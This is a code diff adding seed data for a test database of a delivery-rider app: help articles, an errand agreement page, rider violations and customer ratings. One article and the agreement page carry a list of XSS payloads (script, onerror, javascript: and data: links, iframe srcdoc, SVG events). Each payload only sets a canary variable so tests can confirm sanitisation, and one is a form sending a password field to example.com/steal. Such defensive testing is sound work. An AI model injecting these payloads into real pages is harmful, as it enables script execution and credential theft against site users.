@@ -302,6 +302,135 @@ export function insertOrder(db: Db, random: Random, order: NewOrder): number {
 
 const TYPES: IndentType[] = [1, 2, 3, 4, 5];
 
+/** Violations of the seed by what each shows; ids are fixed so tests can name them. */
+export const SEED_COMPLAINTS = {
+  open: 1,
+  noOrder: 2,
+  underReview: 3,
+  rejected: 4,
+  accepted: 5,
+  /** Recorded against the second rider. */
+  otherRider: 40,
+} as const;
+
+/** The help-centre article that carries script payloads, and the page that does too. */
+export const SEED_PAYLOAD_ARTICLE = 3;
+export const SEED_HELP_ARTICLES = 13;
+export const SEED_RATINGS = { satisfied: 13, dissatisfied: 3 } as const;
+
+// Every way a page could try to run something: each payload would set the canary.
+const PAYLOADS = [
+  `<script>window.__canary = 'script'</script>`,
+  `<img src="x" onerror="window.__canary = 'onerror'">`,
+  `<a href="javascript:window.__canary = 'javascript'">查看详情</a>`,
+  `<a href="data:text/html,<script>parent.__canary = 'data'</script>">附件</a>`,
+  `<iframe srcdoc="<script>parent.__canary = 'iframe'</script>"></iframe>`,
+  `<svg><animate onbegin="window.__canary = 'svg'" attributeName="x" dur="1s"/></svg>`,
+  `<form action="https://example.com/steal"><input name="pw" autofocus onfocus="window.__canary = 'onfocus'"><button>提交</button></form>`,
+  `<div onclick="window.__canary = 'onclick'" style="padding:4px">点击领取奖励</div>`,
+].join('');
+
+const ERRAND_AGREEMENT =
+  '<h3>跑腿代购服务协议</h3><p>骑手应按顾客要求购买商品，并保留购物小票。</p>' +
+  PAYLOADS +
+  '<p>详见<a href="https://example.com/rules">平台规则</a>。</p>';
+
+const HELP_TITLES = [
+  '如何开始接单',
+  '取货码与收货码',
+  '配送异常如何上报',
+  '如何转单给其他骑手',
+  '保证金的缴纳与退还',
+  '余额提现多久到账',
+  '违规申诉流程',
+  '顾客评价说明',
+  '实名认证常见问题',
+  '跑腿代购注意事项',
+  '同城服务单的接单要求',
+  '骑手安全守则',
+  '联系客服的方式',
+];
+
+const ILLEGAL_TYPES = ['超时配送', '服务态度', '违规取消', '虚假送达'];
+
+const RATING_TEXTS = ['送餐很快，态度很好', '骑手很准时', '包装完好，谢谢', '下雨天还准时送到，辛苦了', '服务热情'];
+const BAD_TEXTS = ['送达太慢了', '餐洒了', '没有打电话就放门口了'];
+
+function seedProfile(db: Db, riders: { demo: number; second: number }, now: number): void {
+  db.prepare('INSERT INTO text_pages (name, markup) VALUES (?, ?)').run('errand_agreement', ERRAND_AGREEMENT);
+
+  HELP_TITLES.forEach((title, i) => {
+    const id = i + 1;
+    const body = id === SEED_PAYLOAD_ARTICLE ? PAYLOADS : '';
+    insertRow(db, 'training_articles', {
+      training_id: id,
+      type: 2,
+      title,
+      message: `<h3>${title}</h3><p>${title}：请按照页面提示操作，如有疑问请联系客服。</p>${body}`,
+      sort: id,
+    });
+  });
+  insertRow(db, 'training_articles', { training_id: 100, type: 1, title: '新骑手培训', message: '<p>新骑手培训内容</p>', sort: 0 });
+
+  ILLEGAL_TYPES.forEach((name, i) => insertRow(db, 'illegal_types', { id: i + 1, name, sort: i + 1 }));
+
+  const done = db
+    .prepare<[number], { indent_id: number }>(
+      `SELECT indent_id FROM indents WHERE rider_id = ? AND indent_state IN ('5', '6', '7') ORDER BY indent_id`,
+    )
+    .all(riders.demo)
+    .map((r) => r.indent_id);
+  const violation = (
+    id: number,
+    row: { rider: number; indent: number | null; type: number; state: number; fen: number; explain: string; at: number },
+  ) =>
+    insertRow(db, 'violations', {
+      id,
+      rider_id: row.rider,
+      indent_id: row.indent,
+      type_id: row.type,
+      wrong_explain: row.explain,
+      deduct_money: row.fen,
+      result_handing: row.fen > 0 ? `扣除保证金${row.fen / 100}元` : '警告一次',
+      complaint_type: 1,
+      state: row.state,
+      appeal: row.state > 1 ? '当时顾客电话无人接听，已在群内报备' : null,
+      created_at: now - row.at * 3_600_000,
+    });
+  const c = SEED_COMPLAINTS;
+  violation(c.open, { rider: riders.demo, indent: done[0] ?? null, type: 1, state: 1, fen: 500, explain: '订单超时30分钟送达', at: 2 });
+  violation(c.noOrder, { rider: riders.demo, indent: null, type: 2, state: 1, fen: 200, explain: '顾客投诉服务态度差', at: 5 });
+  violation(c.underReview, { rider: riders.demo, indent: done[1] ?? null, type: 3, state: 2, fen: 300, explain: '接单后无故取消', at: 30 });
+  violation(c.rejected, { rider: riders.demo, indent: done[2] ?? null, type: 4, state: 3, fen: 1000, explain: '未送达即点击送达', at: 50 });
+  violation(c.accepted, { rider: riders.demo, indent: done[3] ?? null, type: 1, state: 4, fen: 500, explain: '订单超时15分钟送达', at: 70 });
+  // Older warnings, enough for a second page.
+  for (let i = 0; i < 8; i++) {
+    violation(10 + i, {
+      rider: riders.demo,
+      indent: null,
+      type: (i % 4) + 1,
+      state: 1,
+      fen: 0,
+      explain: `第${i + 1}次提醒：请按时送达`,
+      at: 100 + i * 24,
+    });
+  }
+  violation(c.otherRider, { rider: riders.second, indent: null, type: 1, state: 1, fen: 500, explain: '订单超时送达', at: 3 });
+
+  const rating = (flag: 0 | 1, customer: number | null, message: string, hoursAgo: number) =>
+    insertRow(db, 'ratings', {
+      rider_id: riders.demo,
+      indent_id: null,
+      customer_id: customer,
+      satisfaction_flag: flag,
+      message,
+      created_at: now - hoursAgo * 3_600_000,
+    });
+  for (let i = 0; i < SEED_RATINGS.satisfied; i++)
+    rating(0, i === 0 ? null : (i % CUSTOMERS.length) + 1, RATING_TEXTS[i % RATING_TEXTS.length], i + 1);
+  for (let i = 0; i < SEED_RATINGS.dissatisfied; i++) rating(1, i + 1, BAD_TEXTS[i], 10 * (i + 1));
+}
+
 /** Fills a freshly created database. */
 export function seed(db: Db, seedNumber: number, now: number): void {
   const random = createRandom(seedNumber);
@@ -413,5 +542,7 @@ export function seed(db: Db, seedNumber: number, now: number): void {
       chat.run(current.order_id, 'user', null, '好的，麻烦放到门卫室。', 0, now - 15 * 60_000);
       chat.run(current.order_id, 'user', null, '大概多久能到？', 0, now - 5 * 60_000);
     }
+
+    seedProfile(db, { demo, second: ids[SEED_RIDERS.second] }, now);
   })();
 }
